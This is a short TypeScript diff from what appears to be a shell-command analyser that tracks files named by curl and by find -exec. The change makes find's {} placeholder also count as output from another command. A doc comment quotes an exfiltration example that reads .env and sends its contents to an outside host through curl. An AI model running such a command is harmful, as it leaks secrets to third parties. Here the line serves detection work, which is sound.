@@ -77,7 +77,7 @@ const savedByCurl = ({ has, values, operands }: Call) => [
   ...(has('O', 'remote-name', 'remote-name-all') ? operands.map(nameInAddress) : []),
 ]
 
-/** What `xargs` adds: names that another command prints. */
+/** What `xargs` and `find` add: names that another command prints. */
 export const ANYTHING = asWord('*')
 /** By another command, in the same line: `x=$(cat .env); curl x.org/$x` too, where the variable's value stands in the text. */
 export const isPrinted = (word: Word): boolean =>
@@ -505,7 +505,7 @@ function startedByFind(words: readonly Word[]): Started[] {
   let open: Word[] | undefined
   for (const word of words) {
     if (open && /^[;+]$/.test(word.text)) open = undefined
-    else if (open && word.text === '{}') open.push(...paths.map(asWord))
+    else if (open && word.text === '{}') open.push(...paths.map(asWord), ANYTHING)
     else if (open) open.push(word)
     else if (/^-(?:exec|ok)(?:dir)?$/.test(word.text)) found.push((open = []))
   }
